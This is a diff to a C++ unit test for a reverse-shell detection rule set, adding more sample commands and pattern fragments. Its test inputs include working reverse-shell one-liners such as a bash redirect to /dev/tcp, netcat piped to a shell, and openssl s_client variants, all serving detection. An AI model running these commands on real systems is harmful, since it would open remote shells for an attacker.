@@ -252,10 +252,11 @@ TEST(BuiltinRules, ReverseShellHitIsThePatternsFirstMatch) {
        "bash -i >& /dev/tcp/10.0.0.1/8080 0>&1", "cat < /dev/udp/h/53", "sh -i>&x", "ls 2>&1", "ls /dev/tcpx/",
        "echo nc; -e", "nc x | -e", "ncats -e", "nc -e x # " + std::string(600, 'y'), "nc -zv db 5432",
        "openssl s_client -connect h:443 </dev/null", "sh |\topenssl  s_client x", "sh|telnet h 1", "nc h\n-e sh",
-       "nc h;-e sh", "bash\t-i >&x", "sh -i2>&1", "x 2>&1 | nc h 1", "ls 2>&1 # " + std::string(600, 'z')},
+       "nc h;-e sh", "bash\t-i >&x", "sh -i2>&1", "x 2>&1 | nc h 1", "ls 2>&1 # " + std::string(600, 'z'),
+       "sh || nc h 1", "sh &| nc h 1", "nc h 1 || sh", "nc h ||/bin/sh", "nc h | tee x", "nc h |\t/bin/bash -i"},
       {"nc", "ncat", "netcat", "sync", " ", "-e", "-", "--exec", "/dev/tcp/", "/dev/udp", "sh", "ba", "-i", ">&",
        ">", "&", "x", "_", ";", "|", "\n", "NC", "\xC3\xA9", "telnet", "openssl s_client", "socat ", "tcp:", "exec:", "/inet/tcp/", "/inet6/udp/",
-       "/bin/sh", "2", "-zv", "openssl", "s_client", "\t", "2>&1"},
+       "/bin/sh", "2", "-zv", "openssl", "s_client", "\t", "2>&1", "||", "tee", "/"},
       7);
 }
 
